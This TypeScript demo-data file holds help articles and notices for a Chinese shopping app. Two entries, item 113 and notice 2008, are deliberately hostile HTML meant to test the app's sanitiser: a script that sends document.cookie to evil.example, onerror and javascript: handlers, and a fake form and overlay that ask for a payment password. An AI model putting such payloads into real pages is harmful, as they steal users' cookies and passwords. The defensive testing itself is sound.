/**
 * The help centre and the system notices as the platform's operators write them in the back office's
 * rich-text editor. A few are hostile HTML, as a careless or malicious editor could save it, and a few
 * carry "&", "=", "?", "#" and "%": the app shows every body only through its sanitising viewer and
 * must carry every text whole from the list to the article.
 */
export interface DemoHelpItem {
  id: number;
  title: string;
  content: string;
  createTime: string;
}

export interface DemoNotice {
  id: number;
  content: string;
  createTime: string;
}

const APP = '橙集优选';
const HOTLINE = '400-800-1234';

const steps = (items: string[]) => `<ol>${items.map((item) => `<li>${item}</li>`).join('')}</ol>`;

/** Help items in the order the help centre lists them. */
export const HELP_ITEMS: readonly DemoHelpItem[] = [
  {
    id: 101,
    title: '如何注册和登录账号？',
    createTime: '2026-09-01 10:00:00',
    content:
      `<p>打开${APP}，在“我的”页面点击头像区域即可进入登录页。</p>` +
      steps(['输入手机号，完成图形验证码后获取短信验证码；', '新用户需填写推荐人的推荐码完成注册；', '已绑定微信的账号也可以使用微信一键登录。']),
  },
  {
    id: 102,
    title: '红包和积分怎么使用？',
    createTime: '2026-09-01 10:05:00',
    content:
      '<p>红包可在<strong>红包商城</strong>下单时抵扣，积分可在<strong>积分商城</strong>兑换商品。</p>' +
      '<p>每笔订单可抵扣的红包上限以商品页面显示为准，抵扣金额不会超过订单金额。</p>',
  },
  {
    id: 103,
    title: '订单什么时候发货？',
    createTime: '2026-09-02 09:30:00',
    content: '<p>商城订单支付成功后，商家一般在 48 小时内发货；预售商品以商品页说明为准。</p><p>发货后可在“我的订单-查看物流”中查看配送进度。</p>',
  },
  {
    id: 104,
    title: '如何申请退款或售后？',
    createTime: '2026-09-02 09:40:00',
    content:
      '<p>进入“我的订单”，找到对应订单点击“申请售后”：</p>' +
      steps(['选择退款原因并填写说明；', '上传商品或包装的照片（最多 6 张）；', '提交后平台将在 1-3 个工作日内审核。']) +
      '<p>审核通过后，退款将原路退回。</p>',
  },
  {
    id: 105,
    title: '本地门店订单如何核销？',
    createTime: '2026-09-03 14:00:00',
    content: '<p>在门店消费时，打开“我的-门店订单”，出示订单详情中的<strong>核销码</strong>或二维码，由商家扫码核销即可。</p>',
  },
  {
    id: 106,
    title: '余额提现多久到账？',
    createTime: '2026-09-03 14:10:00',
    content: '<p>提现申请提交后 1-3 个工作日到账，提现需先完成实名认证并绑定支付宝账号。</p><p>手续费按提现金额的 0.6% 收取。</p>',
  },
  {
    id: 107,
    title: '如何成为VIP会员？',
    createTime: '2026-09-04 11:00:00',
    content: '<p>在“我的-开通会员”页面选择会员等级并支付即可开通，会员可享受专属折扣、门店特权卡及更高返佣。</p>',
  },
  {
    id: 108,
    title: '怎样入驻成为商家？',
    createTime: '2026-09-05 16:20:00',
    content:
      '<p>在“我的-商家入驻”中填写门店信息、上传营业执照和身份证照片，提交后平台将在 3 个工作日内完成审核。</p>' +
      '<p>审核通过后即可在商家中心管理商品、核销订单。</p>',
  },
  {
    id: 109,
    title: '修改昵称和头像',
    createTime: '2026-09-06 08:45:00',
    content: '<p>进入“我的-设置”，点击头像可从相册选择图片并裁剪，点击“昵称”即可修改昵称。</p>',
  },
  {
    id: 110,
    title: '优惠规则：满减 & 折扣 = 怎么算？',
    createTime: '2026-09-07 13:00:00',
    // texts with a meaning in a query string: the article must arrive whole
    content:
      '<p>满 99 元减 10 元 &amp; 会员 9.5 折可叠加，计算方式：实付 = (商品金额 − 满减) × 95%。</p>' +
      '<p>例：商品 ¥200，实付 = (200 − 10) × 95% = ¥180.50。有疑问？请查看 <a href="https://h5.zelk-demo.cn/rules?type=discount&amp;from=app#top">完整规则</a>。</p>',
  },
  {
    id: 111,
    title: '联系在线客服',
    createTime: '2026-09-08 09:00:00',
    content: `<p>客服热线：${HOTLINE}（每日 9:00-21:00）</p><p>也可以在订单详情页点击“联系客服”，客服将在 5 分钟内回复。</p>`,
  },
  {
    id: 112,
    title: '账号注销须知',
    createTime: '2026-09-09 10:00:00',
    content:
      '<p>注销账号后，您的个人信息、订单记录、余额及积分将被<strong style="color:#ff3b30">永久删除且无法恢复</strong>。请在注销前提现余额并处理未完成的订单。</p>',
  },
  {
    id: 113,
    title: '为什么收不到验证码？',
    createTime: '2026-09-10 15:30:00',
    // hostile: what a careless paste from another site could leave in the editor
    content:
      '<p>请确认手机号填写正确，并检查短信是否被手机安全软件拦截。</p>' +
      '<script>document.title="hacked";fetch("https://evil.example/steal?c="+document.cookie)</script>' +
      '<img src="x" onerror="window.__helpHacked=1" alt="">' +
      '<p><a href="javascript:window.__helpHacked=2">点此重新发送</a></p>' +
      '<iframe src="https://evil.example/"></iframe>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:red">覆盖整个页面</div>',
  },
  {
    id: 114,
    title: '收货地址可以修改吗？',
    createTime: '2026-09-11 10:20:00',
    content: '<p>订单发货前，可在订单详情中点击“修改地址”更换收货地址；发货后请联系商家协商。</p>',
  },
];

/** System notices, newest first. */
export const NOTICES: readonly DemoNotice[] = [
  {
    id: 2012,
    createTime: '2026-10-20 09:00:00',
    content:
      '<p>【双十一预告】11月1日起全场满 199 减 30，会员再享 9.5 折！</p>' +
      '<p>活动时间：11月1日 00:00 至 11月11日 23:59。</p>' +
      '<p>活动商品以商品页标识为准，红包与满减可叠加使用。</p>',
  },
  {
    id: 2011,
    createTime: '2026-10-18 18:30:00',
    content: '<p>系统维护通知：10月21日 02:00-04:00 进行系统升级，期间支付与提现暂停服务，给您带来不便敬请谅解。</p>',
  },
  {
    id: 2010,
    createTime: '2026-10-15 10:00:00',
    // characters that mean something in an address
    content: '<p>积分兑换规则更新：100 积分 = 1 元 &amp; 单笔最多抵扣 50%？详见 #积分说明#，比例 100% 透明。</p>',
  },
  {
    id: 2009,
    createTime: '2026-10-12 08:00:00',
    content: '<p>新增门店：郑州金水区「花园路·老街烩面」已入驻，持特权卡到店消费立减 8 元。</p>',
  },
  {
    id: 2008,
    createTime: '2026-10-10 12:00:00',
    // hostile: scripts, event handlers, a script link and a layer over the whole app
    content:
      '<p>恭喜您获得 <strong>50 元</strong> 新人红包！</p>' +
      '<script>window.__noticeHacked=1</script>' +
      '<img src="x" onerror="window.__noticeHacked=2" alt="">' +
      '<a href="javascript:window.__noticeHacked=3">立即领取</a>' +
      '<form action="https://evil.example/steal"><input name="pwd" placeholder="输入支付密码领取"><button>领取</button></form>' +
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">请输入支付密码</div>' +
      '<style>body{display:none}</style>',
  },
  {
    id: 2007,
    createTime: '2026-10-08 09:30:00',
    content: '<p>国庆期间部分商品发货延迟，10月8日起陆续恢复正常发货。</p>',
  },
  {
    id: 2006,
    createTime: '2026-10-01 00:00:00',
    content: '<p>《橙集优选用户服务协议》已于 2026年10月1日 更新，请在“我的-设置-用户协议”中查看。</p>',
  },
  {
    id: 2005,
    createTime: '2026-09-28 15:00:00',
    content: '<p>幸运大转盘上线啦！每日签到即可获得抽奖次数，iPhone、现金红包等你来拿。</p>',
  },
  {
    id: 2004,
    createTime: '2026-09-25 10:00:00',
    content: '<p>提现手续费调整：自 10月1日起，会员余额提现手续费由 0.8% 调整为 0.6%。</p>',
  },
  {
    id: 2003,
    createTime: '2026-09-20 11:11:00',
    content: '<p>中秋福利：9月25日前下单月饼礼盒，满 2 件 8 折，顺丰包邮到家。</p>',
  },
  {
    id: 2002,
    createTime: '2026-09-15 09:00:00',
    content: '<p>安全提醒：平台工作人员不会以任何理由索要您的验证码和支付密码，谨防诈骗！</p>',
  },
  {
    id: 2001,
    createTime: '2026-09-10 08:00:00',
    content: `<p>欢迎来到${APP}！完善资料、绑定支付宝后即可体验余额提现。</p>`,
  },
];
